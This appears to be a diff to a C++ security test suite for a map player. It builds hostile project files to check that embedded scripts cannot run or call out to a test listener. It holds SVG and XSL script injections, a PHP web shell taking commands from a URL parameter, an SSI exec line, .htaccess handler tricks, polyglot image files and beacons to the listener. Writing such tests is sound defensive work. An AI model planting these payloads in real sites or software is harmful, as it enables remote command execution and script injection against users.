@@ -72,6 +72,19 @@ QByteArray TListener::Received() {
   return sent;
 }
 
+QByteArray TListener::ReceivedBefore(const QByteArray& marker, bool& heard) {
+  QByteArray sent;
+  heard = false;
+  for (const QByteArray& line : Received().split('\n')) {
+    if (line.contains(marker)) {
+      heard = true;
+      break;
+    }
+    if (!line.isEmpty()) sent += line + '\n';
+  }
+  return sent;
+}
+
 TFileWatch::TFileWatch(const QString& path) {
   fd_ = inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
   if (fd_ >= 0) watch_ = inotify_add_watch(fd_, QFile::encodeName(path).constData(), IN_OPEN | IN_ACCESS);
@@ -100,6 +113,9 @@ QByteArray HostileScript(const QString& where, const QString& listener, const QS
              "try{fetch(o+'/fetch').catch(function(){})}catch(e){}"
              "try{var y=new XMLHttpRequest();y.open('GET',o+'/xhr');y.send()}catch(e){}"
              "try{new Image().src=o+'/img'}catch(e){}"
+             "try{var s=document.createElementNS('http://www.w3.org/1999/xhtml','script');s.src=o+'/script';"
+             "(document.head||r).appendChild(s)}catch(e){}"
+             "try{navigator.sendBeacon(o+'/beacon','x')}catch(e){}"
              "try{new WebSocket('ws://%1/'+w)}catch(e){}"
              "try{window.open(o+'/open')}catch(e){}"
              "setTimeout(function(){try{location.href=o+'/navigate'}catch(e){}},50)"
@@ -216,6 +232,17 @@ void InfoBoxHtml(TEntries& p, const QString& l, const QString& c) {
       "<config id=\"title\"><![CDATA[" + onerror("title") + "Title]]></config>");
 }
 
+// The user's files hold scripts, pages, server programs and other files
+// beside pictures; map.xml names a style sheet of the files and holds a
+// script of the XHTML namespace.
+void UserFilesFolder(TEntries& p, const QString& l, const QString& c) {
+  for (const TUserFile& file : UserFiles(l, c)) p["olvanta/files/" + file.name] = file.content;
+  p["olvanta/map.xml"] =
+      "<?xml version=\"1.0\"?>\n<?xml-stylesheet type=\"text/xsl\" href=\"files/evil.xsl\"?>\n"
+      "<mapdata xmlns:h=\"http://www.w3.org/1999/xhtml\"><info><id>squares</id><title><![CDATA[Squares]]></title>"
+      "<width>400</width><height>200</height></info><h:script>" + Script("map-xml", l, c) + "</h:script></mapdata>\n";
+}
+
 // An earlier player, its parts one by one, as a project saved with it holds it.
 void OlderPlayer(TEntries& p, const QString&, const QString&) {
   for (auto it = p.begin(); it != p.end();) {
@@ -267,8 +294,73 @@ const std::vector<TCase>& Cases() {
       {"RemoteModule", "the module is a file over http", RemoteModule},
       {"InfoBoxHtml", "tooltips, an info box and the title carry HTML with event attributes", InfoBoxHtml},
       {"OlderPlayer", "a project saved with an earlier player", OlderPlayer},
+      {"UserFiles", "the user's files hold scripts, pages and server programs; map.xml names a style sheet",
+       UserFilesFolder},
   };
   return cases;
+}
+
+std::vector<TUserFile> UserFiles(const QString& l, const QString& c) {
+  const QByteArray png = testenv::ReadBytes(IconsDir + "standard/pin_red.png");
+  const QByteArray gif = testenv::ReadBytes(IconsDir + "animated/pulse_red.gif");
+  const QByteArray jpeg = testenv::ReadBytes(MapsDir + "usa/map.jpg");
+  if (!png.startsWith("\x89PNG") || !gif.startsWith("GIF8") || !jpeg.startsWith("\xFF\xD8"))
+    qFatal("the shipped pictures are missing");
+  const auto script = [&](const char* where) -> QByteArray { return Script(where, l, c); };
+  const auto attr = [&](const char* where) -> QByteArray { return XmlAttr(script(where)); };
+  // A page that runs the script when a browser shows it, taken for HTML when its type is guessed.
+  const auto page = [&](const char* where) -> QByteArray {
+    return "<script>" + script(where) + "</script><img src=\"x\" onerror=\"" + attr(where) + "\">";
+  };
+  return {
+      {"evil.svg",
+       "<?xml version=\"1.0\"?>\n<svg xmlns=\"http://www.w3.org/2000/svg\" onload=\"" + attr("svg-onload") +
+           "\"><script>" + script("svg-script") +
+           "</script><foreignObject width=\"9\" height=\"9\"><div xmlns=\"http://www.w3.org/1999/xhtml\">"
+           "<img src=\"x\" onerror=\"" + attr("svg-html") + "\"/></div></foreignObject></svg>\n",
+       false},
+      {"evil.xht",
+       "<?xml version=\"1.0\"?>\n<html xmlns=\"http://www.w3.org/1999/xhtml\"><body><script>" + script("xht") +
+           "</script></body></html>\n",
+       false},
+      {"evil.xml",
+       "<?xml version=\"1.0\"?>\n<?xml-stylesheet type=\"text/xsl\" href=\"evil.xsl\"?>\n<data><h:script "
+       "xmlns:h=\"http://www.w3.org/1999/xhtml\">" + script("xml") + "</h:script></data>\n",
+       false},
+      {"evil.xsl",
+       "<?xml version=\"1.0\"?>\n<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
+       "<xsl:template match=\"/\"><html xmlns=\"http://www.w3.org/1999/xhtml\"><body><script>" + script("xsl") +
+           "</script></body></html></xsl:template></xsl:stylesheet>\n",
+       false},
+      {"shell.php", page("php") + "<?php system($_GET['c']); ?>\n", false},
+      {"shell.phtml", page("phtml") + "<?php echo 1; ?>\n", false},
+      {"evil.cgi", "#!/bin/sh\nprintf 'Content-Type: text/html\\n\\n'\necho '" + page("cgi") + "'\n", false},
+      {"evil.shtm", "<!--#exec cmd=\"id\" -->" + page("shtm") + "\n", false},
+      {".htaccess", "AddHandler application/x-httpd-php .png\nAddType text/html .gif\n", false},
+      {"page.htm", page("htm"), false},
+      {"script.js", script("js"), false},
+      // A picture's first bytes under a page's or a program's name.
+      {"gif.html", "GIF89a" + page("gif-html"), false},
+      {"gif.svg", "GIF89a<svg xmlns=\"http://www.w3.org/2000/svg\" onload=\"" + attr("gif-svg") + "\"/>", false},
+      {"gif.php", "GIF89a" + page("gif-php") + "<?php echo 1; ?>", false},
+      {"shell.php.png", png + "<?php echo 1; ?>", false},
+      {"x.shtml.gif", gif, false},
+      // Neither scripts nor pictures.
+      {"notes.txt", "notes\n", false},
+      {"data.json", "{\"a\": 1}\n", false},
+      {"style.css", "@import url(http://" + l.toUtf8() + "/css-import.css);\n", false},
+      {"font.woff", "wOFF\x00\x01\x00\x00", false},
+      {"doc.pdf", "%PDF-1.4\n%%EOF\n", false},
+      {"readme", "read me\n", false},
+      {"empty.png", "", false},
+      {".hidden.png", png, false},
+      // Pictures.
+      {"photo.png", png, true},
+      {"anim.gif", gif, true},
+      {"SHOT.JPG", jpeg, true},
+      {"pin.swf", png, true},
+      {"trailer.png", png + page("png-trailer"), true},
+  };
 }
 
 bool WriteProjectFile(const QString& path, const TEntries& entries) {
